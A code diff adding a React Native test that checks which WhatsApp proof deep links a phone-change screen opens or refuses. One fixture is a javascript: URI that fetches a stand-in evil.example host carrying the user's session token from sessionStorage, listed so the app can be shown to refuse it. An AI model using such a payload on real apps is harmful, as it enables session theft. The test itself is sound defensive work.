@@ -1,6 +1,7 @@
 import { fireEvent, screen, waitFor } from '@testing-library/react-native';
 import { type FixtureServer, startFixtureServer } from '@/auth/testing/fixtureServer';
 import { setBuildConfig } from '@/platform/testing/buildConfig';
+import { openedLinks, refusedLinks } from '@/platform/testing/links';
 import { tx } from '@/ui/testing/keys';
 import { mockRouterModule } from '@/ui/testing/routerMock';
 import { installWireFetch, renderSignedIn } from '../testing/harness';
@@ -45,4 +46,23 @@ test('a number in use is told by its status; a parent sees five kinds and the di
   await fireEvent.changeText(screen.getByLabelText(tx('dashboardUi.myProfile.fieldNewPhone')), '+212600000003');
   await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.changePhone')));
   await waitFor(() => expect(screen.getByText(tx('dashboardUi.myProfile.phoneInUse'))).toBeTruthy());
+});
+
+test.each([
+  ['javascript:fetch("//evil.example/?"+sessionStorage.getItem("zenlora.session"))', false],
+  ['https://evil.example/wa', false],
+  ['intent://send#Intent;scheme=whatsapp;end', false],
+  ['https://wa.me/212522000000?text=ZL-0001', true],
+])('the proof link %s is opened: %s; the manual line shows either way', async (deepLink, opens) => {
+  server.script('POST', '/api/account/phone-change/request', {
+    status: 200,
+    body: { status: 'proof_required', linkId: 'l1', claimSecret: 's1', deepLink, businessPhoneE164: '+212522000000', token: 'ZL-0001' },
+  });
+  await renderSignedIn(server, 'parent@demo.zenlora.ma', <PhoneWhatsappScreen />);
+  await fireEvent.changeText(await screen.findByLabelText(tx('dashboardUi.myProfile.fieldNewPhone')), '0612345678');
+  await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.changePhone')));
+  expect(await screen.findByText('+212522000000 · ZL-0001')).toBeTruthy();
+  await fireEvent.press(screen.getByText(tx('dashboardUi.myProfile.phoneProofOpen')));
+  expect(openedLinks).toEqual(opens ? [deepLink, deepLink] : []);
+  expect(refusedLinks).toEqual(opens ? [] : [deepLink, deepLink]);
 });
